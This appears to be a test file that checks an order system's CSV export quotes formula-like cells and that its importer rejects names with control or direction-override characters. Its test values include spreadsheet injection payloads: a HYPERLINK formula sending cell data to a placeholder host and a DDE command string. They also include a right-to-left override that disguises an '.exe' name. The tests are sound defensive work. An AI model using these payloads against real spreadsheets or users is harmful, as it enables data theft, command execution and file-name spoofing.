// Cells a spreadsheet would run come out inert; names with hidden characters do not get in.
import { describe, expect, it } from 'vitest';
import { openMemoryStore } from '../store/index.js';
import type { ExportLine } from '../store/officeOrders.js';
import { importFile } from './importer.js';
import { csvChunks, EXPORT_COLUMNS } from './orderExport.js';
import { sampleCsv } from './samples.js';

/**
 * One value for each character GUARDED_FORMULA looks for after the quote: =, +, -, @, tab and
 * carriage return.
 */
const FORMULAS = ['=HYPERLINK("http://x.example/?"&A1,"open")', "+1+cmd|' /C calc'!A0", '-2+3', '@SUM(A1:A9)', '\t=1+1', '\r=1+1'];

/**
 * Joins the chunks made from this one line, so the text is a header row and then the row
 * secondRowCells reads.
 */
async function exported(line: ExportLine): Promise<string> {
  let text = '';
  for await (const chunk of csvChunks((async function* () { yield line; })())) text += chunk;
  return text;
}

/** The cells of the second row of a CSV text (quotes taken off, doubled quotes undone). */
function secondRowCells(text: string): string[] {
  const cells: string[] = [];
  const row = text.split('\r\n')[1]!;
  // Each match starts where the last one ended (sticky), and the quoted form is tried first so its
  // commas stay inside: "a,""b""",5 gives a,"b" and then 5.
  const cell = /("((?:[^"]|"")*)"|[^,]*)(,|$)/gy;
  // At the row's end the pattern still matches, with nothing, and would do so forever; the index
  // check stops it. An empty last cell after a trailing comma is therefore not counted.
  for (let match = cell.exec(row); match && match.index < row.length; match = cell.exec(row)) {
    // An empty quoted cell leaves '' in group 2, an unquoted one undefined, hence the comparison.
    cells.push(match[2] !== undefined ? match[2].replace(/""/g, '"') : match[1]!);
  }
  return cells;
}

describe('the order export', () => {
  it.each(FORMULAS)('writes %j in every text column with a leading quote, and numbers as numbers', async (formula) => {
    const text = (name: string) => `${formula}${name}`;
    const line: ExportLine = {
      apporderid: text('id'), orderdate: text('date'), officer: text('officer'), town: text('town'), custcode: -5, custname: text('cust'),
      prodmastid: 1001, prodname: text('prod'), orderqty: -3, orderstatus: 1, branch: text('branch'), deliverydate: text('day'),
      ordertype: text('type'), administrator: text('admin'), cancelreasondesc: text('reason'), mastercustname: text('mcust'), masterprodname: text('mprod'),
      unitprice: '12.50', ordercents: 3750,
    };
    // the state column is a label of ours; every other text column carries the formula
    const cells = secondRowCells(await exported(line).then((csv) => csv.replace(/\r(?!\n)/g, '\\r')));
    // Cells are paired with columns by position, so a stray comma outside quotes must fail here
    // first.
    expect(cells).toHaveLength(EXPORT_COLUMNS.length);
    EXPORT_COLUMNS.forEach(([name], i) => {
      const cell = cells[i]!;
      // custcode -5 and orderqty -3 begin with a minus yet must come out bare; the amounts pass
      // with or without a quote.
      if (name === 'state') expect(cell).toBe('Assign');
      else if (['custcode', 'prodmastid', 'orderqty'].includes(name)) expect(cell, name).toMatch(/^-\d$|^1001$/);
      else if (['unitprice', 'linevalue', 'ordervalue'].includes(name)) expect(cell, name).toMatch(/^'?-?\d+\.\d\d$/);
      else expect(cell.startsWith("'"), `${name}: ${cell}`).toBe(true);
    });
  });
});

describe('names at import', () => {
  it.each([
    ['a NUL', 'Panadol\u0000 Tab', 'U+0000'],
    ['a line break inside quotes', '"Panadol\nTab"', 'U+000A'],
    ['an escape', 'Panadol\u001b[31m', 'U+001B'],
    ['a right-to-left override', 'Panadol \u202Egnp.exe', 'U+202E'],
    ['a direction isolate', 'Panadol \u2067x\u2069', 'U+2067'],
    ['a C1 control', 'Panadol\u0085', 'U+0085'],
  ])('refuses a product name with %s, in the dry run as in the import', async (_what, name, code) => {
    const store = openMemoryStore();
    const file = new TextEncoder().encode(`prodmastid,prgroupid,prodname\n1001,3,Brufen\n1002,3,${name}\n`);
    // The isolate case holds two such characters, but a field gets one error, naming the first.
    const errors = [{ line: 3, column: 'prodname', reason: `the value holds the control or direction character ${code}` }];
    expect((await importFile(store, 'products', file, true)).errors).toEqual(errors);
    expect(await importFile(store, 'products', file, false)).toMatchObject({ stored: false, errors });
    expect(store.db.prepare('SELECT COUNT(*) AS n FROM products').get()).toEqual({ n: 0 });
  });

  it('takes a tab, Urdu and a formula-like name; the sample file guards it and imports back unchanged', async () => {
    const store = openMemoryStore();
    const file = new TextEncoder().encode('prodmastid,prgroupid,prodname\n1001,3,=1+1\n1002,3,پیناڈول\tگولی\n1003,3,-Brufen\n');
    expect(await importFile(store, 'products', file, false)).toMatchObject({ stored: true, added: 3 });
    const products = store.db.prepare('SELECT prodmastid, prgroupid, prodname FROM products ORDER BY prodmastid').all() as never[];
    const sample = sampleCsv('products', { products });
    // (the price column follows, empty for these products)
    expect(sample).toContain("\r\n1001,3,'=1+1,");
    expect(sample).toContain("\r\n1003,3,'-Brufen,");
    // shapeRecord takes the quote off before = or -, so '=1+1 compares equal to the stored =1+1;
    // left on, rows 1001 and 1003 would not count as unchanged.
    expect(await importFile(store, 'products', new TextEncoder().encode(sample), true)).toMatchObject({ errors: [], unchanged: 3 });
  });
});
